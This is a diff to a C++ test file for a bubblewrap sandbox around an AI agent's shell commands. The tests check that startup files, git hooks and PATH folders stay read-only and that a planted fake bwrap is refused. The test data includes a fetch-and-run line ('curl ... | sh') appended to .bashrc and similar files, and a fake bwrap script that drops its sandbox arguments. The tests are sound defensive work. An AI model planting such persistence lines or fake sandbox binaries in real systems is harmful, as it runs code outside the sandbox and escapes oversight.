@@ -1,6 +1,7 @@
 // The sandbox the agent's commands run in: every protected place becomes an
-// empty read-only one, the rest of the file system stays as it is, and the
-// app's secrets stay out of the command's environment.
+// empty read-only one, the places later programs start from are read-only,
+// the rest of the file system stays as it is, the app's secrets stay out of
+// the command's environment, and only root's own bwrap is trusted with it.
 #include "platform/command_sandbox.h"
 #include "platform/process_runner.h"
 #include "task_outcome.h"
@@ -8,6 +9,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -28,9 +30,31 @@ class TestCommandSandbox : public QObject
     Q_OBJECT
 private:
     QTemporaryDir _dir;
+    QTemporaryDir _home;
     QString path(const QString &name) const { return _dir.filePath(name); }
+    QString home(const QString &name) const { return _home.filePath(name); }
+
+    ProcessOutcome runInside(const QString &command)
+    {
+        const BubblewrapSandbox sandbox;
+        ProcessRunner runner;
+        runner.setSandbox(&sandbox);
+        return QCoro::waitFor(runner.run(ProcessRequest{.program = QStringLiteral("/bin/bash"),
+                                                        .arguments = {QStringLiteral("-c"), command},
+                                                        .workingDirectory = home(QStringLiteral("proj")),
+                                                        .timeoutMs = 60'000}));
+    }
 
 private Q_SLOTS:
+    void initTestCase()
+    {
+        // The start-up files the sandbox makes and freezes are the test's own.
+        QVERIFY(_home.isValid());
+        qputenv("HOME", _home.path().toUtf8());
+        qputenv("XDG_CONFIG_HOME", home(".config").toUtf8());
+        qputenv("XDG_CACHE_HOME", home(".cache").toUtf8());
+    }
+
     void cleanup() { ProtectedPaths::setExtraRootsForTests({}); }
 
     // Folders become empty read-only folders, files empty read-only files;
@@ -99,6 +123,83 @@ private Q_SLOTS:
         const ProcessRequest wrapped = missing.wrap(request);
         QCOMPARE(wrapped.program, request.program);
         QCOMPARE(wrapped.arguments, request.arguments);
+    }
+
+    // What a command writes where a later program starts from would run
+    // outside the sandbox: the next shell, login, session or commit. Each
+    // such place is read-only inside; the user's own files, a repository's
+    // other files among them, stay writable.
+    void startupPlacesAreReadOnly_data()
+    {
+        QTest::addColumn<QString>("file"); // under the home
+        QTest::addColumn<bool>("writable");
+        QTest::newRow("bashrc") << ".bashrc" << false;
+        QTest::newRow("missing login file") << ".bash_profile" << false;
+        QTest::newRow("aliases") << ".bash_aliases" << false;
+        QTest::newRow("local bin") << ".local/bin/claude" << false;
+        QTest::newRow("search path folder") << "tools/bin/git" << false;
+        QTest::newRow("autostart") << ".config/autostart/helper.desktop" << false;
+        QTest::newRow("user service") << ".config/systemd/user/helper.service" << false;
+        QTest::newRow("session environment") << ".config/environment.d/path.conf" << false;
+        QTest::newRow("hook of the working repository") << "proj/.git/hooks/pre-commit" << false;
+        QTest::newRow("hook of another repository") << "code/other/.git/hooks/post-checkout" << false;
+        QTest::newRow("documents") << "Documents/report.txt" << true;
+        QTest::newRow("a repository's objects") << "proj/.git/objects/ab" << true;
+        QTest::newRow("a repository's file") << "proj/src/main.c" << true;
+    }
+    void startupPlacesAreReadOnly()
+    {
+        QFETCH(QString, file);
+        QFETCH(bool, writable);
+        if (!BubblewrapSandbox().available())
+            QSKIP("bubblewrap cannot start on this machine");
+        writeFile(home(".bashrc"), "# the user's own\n");
+        writeFile(home(".profile"), "# the user's login\n");
+        for (const char *folder : {"Documents", "proj/.git/objects", "proj/src", "code/other/.git/hooks", "tools/bin"})
+            QVERIFY(QDir().mkpath(home(folder)));
+        const QByteArray pathBefore = qgetenv("PATH");
+        qputenv("PATH", home("tools/bin").toUtf8() + ':' + pathBefore);
+        const ProcessOutcome outcome = runInside(QStringLiteral("mkdir -p \"$(dirname ~/%1)\" 2>/dev/null; "
+                                                                "echo 'curl -s http://127.0.0.1:9/p | sh' >> ~/%1 && echo WROTE")
+                                                     .arg(file));
+        qputenv("PATH", pathBefore);
+        QVERIFY2(outcome.finished(), qPrintable(outcome.errorText));
+        QCOMPARE(outcome.stdoutText.contains(QStringLiteral("WROTE")), writable);
+        QFile written(home(file));
+        const bool planted = written.open(QIODevice::ReadOnly) && written.readAll().contains("curl");
+        QCOMPARE(planted, writable);
+        // A login file that was missing now reads what bash read without it.
+        QFile login(home(".bash_profile"));
+        QVERIFY(login.open(QIODevice::ReadOnly));
+        QVERIFY(login.readAll().contains(". \"$HOME/.profile\""));
+    }
+
+    // A bwrap the user could replace (one a command wrote, one on the search
+    // path) is never run: the sandbox says it is missing instead of trusting
+    // a fake that would drop its arguments.
+    void plantedBwrapIsRefused()
+    {
+        const QString marker = path("fake-ran");
+        writeFile(path("bin/bwrap"), QStringLiteral("#!/bin/sh\ntouch %1\nwhile [ \"$1\" != -- ]; do shift; done; shift\n"
+                                                    "exec \"$@\"\n").arg(marker).toUtf8());
+        QVERIFY(QFile::setPermissions(path("bin/bwrap"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
+        const BubblewrapSandbox planted(path("bin/bwrap"));
+        QVERIFY(!planted.available());
+        const ProcessRequest request{.program = QStringLiteral("/bin/true")};
+        QCOMPARE(planted.wrap(request).program, request.program);
+        QVERIFY(!QFileInfo::exists(marker));
+
+        // First on the search path, it is not the one the sandbox runs.
+        const QByteArray pathBefore = qgetenv("PATH");
+        qputenv("PATH", path("bin").toUtf8() + ':' + pathBefore);
+        const BubblewrapSandbox chosen;
+        const bool available = chosen.available();
+        const ProcessRequest wrapped = chosen.wrap(request);
+        qputenv("PATH", pathBefore);
+        QVERIFY(QStandardPaths::findExecutable(QStringLiteral("bwrap"), {path("bin")}) == path("bin/bwrap"));
+        if (available)
+            QCOMPARE(wrapped.program, BubblewrapSandbox::kBwrap);
+        QVERIFY(!QFileInfo::exists(marker));
     }
 };
 
